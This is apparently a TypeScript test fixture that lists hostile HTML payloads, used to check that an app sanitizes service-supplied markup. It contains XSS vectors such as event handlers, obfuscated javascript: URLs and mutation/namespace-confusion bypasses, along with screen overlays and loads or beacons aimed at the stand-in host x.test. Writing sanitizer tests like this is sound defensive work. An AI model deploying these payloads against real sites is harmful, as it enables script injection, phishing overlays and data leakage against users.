// Hostile service HTML, one form per line. A payload that runs calls `__pwn(name)`; one that leaves
// the app points at x.test; one that covers the screen carries the text "覆盖层". Add a case by adding
// a line.

export const OUTSIDE = 'x.test';
/**
 * The rows below that cover the screen repeat this text as a literal instead of reading the
 * constant, so changing it here means changing those five rows too: the fixed, sticky, absolute
 * and transform ones and the open dialog.
 */
export const OVERLAY_TEXT = '覆盖层';

/**
 * Each row pairs a label with its markup, and the argument of `__pwn` tells which payload ran. It
 * is often a shorter form of the label, and three rows (`a href data`, `img srcset javascript`,
 * `img src data svg`) pass just 1, so those cannot be told apart by it. Rows inside an iframe call
 * `parent.__pwn`, because a frame has its own window. Spelling matters: `&#9;` decodes to a tab
 * that URL parsing drops, leaving a `javascript:` address, and `\\75rl` reaches CSS as `\75rl`,
 * where `\75` is the letter u, giving `url(`.
 */
export const PAYLOADS: [name: string, html: string][] = [
  ['script', '<script>__pwn("script")</script>'],
  ['script src', '<script src="https://x.test/a.js"></script>'],
  ['img onerror', '<img src="nope.png" onerror="__pwn(\'img onerror\')">'],
  ['svg onload', '<svg onload="__pwn(\'svg onload\')"><circle r="5"></circle></svg>'],
  ['body onload', '<body onload="__pwn(\'body onload\')">b</body>'],
  ['details ontoggle', '<details open ontoggle="__pwn(\'details ontoggle\')"><summary>s</summary>d</details>'],
  ['video onerror', '<video src="nope.mp4" onerror="__pwn(\'video onerror\')"></video>'],
  ['audio source onerror', '<audio><source src="nope.mp3" onerror="__pwn(\'audio onerror\')"></audio>'],
  ['input autofocus onfocus', '<input autofocus onfocus="__pwn(\'onfocus\')">'],
  ['marquee onstart', '<marquee onstart="__pwn(\'marquee\')">m</marquee>'],
  ['a href javascript', '<a href="javascript:__pwn(\'a javascript\')">点我</a>'],
  ['a href JaVaScRiPt with tab', '<a href="JaVa&#9;ScRiPt:__pwn(\'a tab\')">点我</a>'],
  ['a href data', '<a href="data:text/html,<script>__pwn(1)</script>">点我</a>'],
  ['a href vbscript', '<a href="vbscript:msgbox(1)">点我</a>'],
  ['a href outside', '<a href="https://x.test/steal">外链</a>'],
  ['a target blank outside', '<a href="//x.test" target="_blank">新窗口</a>'],
  ['iframe src', '<iframe src="https://x.test/"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwn(\'srcdoc\')</script>"></iframe>'],
  ['iframe javascript', '<iframe src="javascript:parent.__pwn(\'iframe js\')"></iframe>'],
  ['object data', '<object data="https://x.test/x.swf"></object>'],
  ['embed src', '<embed src="https://x.test/x.swf">'],
  ['base href', '<base href="https://x.test/">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://x.test/">'],
  ['form action', '<form action="https://x.test/"><button>提交</button></form>'],
  ['button formaction', '<button formaction="javascript:__pwn(\'formaction\')">按钮</button>'],
  ['img src javascript', '<img src="javascript:__pwn(\'img js\')">'],
  ['object data javascript', '<object data="javascript:__pwn(\'object js\')"></object>'],
  ['svg animate onbegin', '<svg><animate onbegin="__pwn(\'onbegin\')" attributeName="x" dur="1s"></animate></svg>'],
  ['mathml href on math', '<math href="javascript:__pwn(\'math href\')"><mi>点我</mi></math>'],
  ['img srcset javascript', '<img srcset="javascript:__pwn(1) 1x">'],
  ['img src data svg', '<img src="data:image/svg+xml,<svg onload=__pwn(1)></svg>">'],
  ['svg xlink href', '<svg><a xlink:href="javascript:__pwn(\'xlink\')"><text y="20">点我</text></a></svg>'],
  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:__pwn(\'animate\')"/><text y="20">点我</text></a></svg>'],
  ['svg set href', '<svg><a><set attributeName="href" to="javascript:__pwn(\'set\')"/><text y="20">点我</text></a></svg>'],
  ['svg script', '<svg><script>__pwn("svg script")</script></svg>'],
  ['svg use outside', '<svg><use href="https://x.test/s.svg#a"></use></svg>'],
  ['mathml href', '<math><mtext><a href="javascript:__pwn(\'math\')">点我</a></mtext></math>'],
  ['mathml mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror=__pwn("mglyph")></style></mglyph></table></mtext></math>'],
  ['image map', '<img src="m.png" usemap="#m" width="100" height="100"><map name="m"><area shape="rect" coords="0,0,100,100" href="https://x.test/map"></map>'],
  ['area javascript', '<map name="n"><area href="javascript:__pwn(\'area\')" coords="0,0,9,9"></map>'],
  ['template', '<template><img src=x onerror="__pwn(\'template\')"></template>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=__pwn(\'noscript\')>"></noscript>'],
  ['namespace confusion', '<svg></p><style><a id="</style><img src=1 onerror=__pwn(\'ns\')>">'],
  ['style tag import', '<style>@import url(https://x.test/s.css); body{display:none}</style>'],
  ['link stylesheet', '<link rel="stylesheet" href="https://x.test/s.css">'],
  ['css url background', '<p style="background-image:url(https://x.test/bg.png)">背景</p>'],
  ['css escaped url', '<p style="background:\\75rl(https://x.test/e.png)">转义</p>'],
  ['fixed overlay', '<div style="position:fixed;inset:0;z-index:2147483647;background:#f00">覆盖层</div>'],
  ['sticky overlay', '<div style="position:sticky;top:0;height:100vh;z-index:99999;background:#f00">覆盖层</div>'],
  ['absolute overlay with negative margin', '<div style="position:absolute;top:-500px;left:0;width:100vw;height:200vh;background:#f00">覆盖层</div>'],
  ['transform overlay', '<div style="transform:translateY(-400px);height:2000px;width:100vw;background:#f00">覆盖层</div>'],
  ['portal', '<portal src="https://x.test/"></portal>'],
  ['a ping', '<a href="/pages/home/annAll" ping="https://x.test/ping">通知</a>'],
  ['dialog open', '<dialog open style="position:fixed;inset:0">覆盖层</dialog>'],
];

/** Plain fields (titles, names, places) get text that would be markup if it were used as HTML. */
export const PLAIN = '<img src=x onerror="__pwn(\'plain\')"><b>粗</b>';
/** What a screen shows of it, read as text. */
export const PLAIN_SHOWN = '<b>粗</b>';

/** All payloads in one body, with a marker the test waits for. */
export const MARKER = '安全检查标记';
/**
 * Joins the markup of all rows, in table order, with a newline between them, so a new row is
 * included without a change here. The labels are dropped, which leaves the `__pwn` argument as the
 * trace back to a row. The marker stands first in a closed paragraph of its own, ahead of rows
 * that leave tags or quotes open, such as the namespace one, so none of them can swallow it while
 * the page is parsed. The result starts with the marker paragraph and then
 * `<script>__pwn("script")</script>`.
 */
export const corpus = (): string => `<p>${MARKER}</p>` + PAYLOADS.map(([, html]) => html).join('\n');
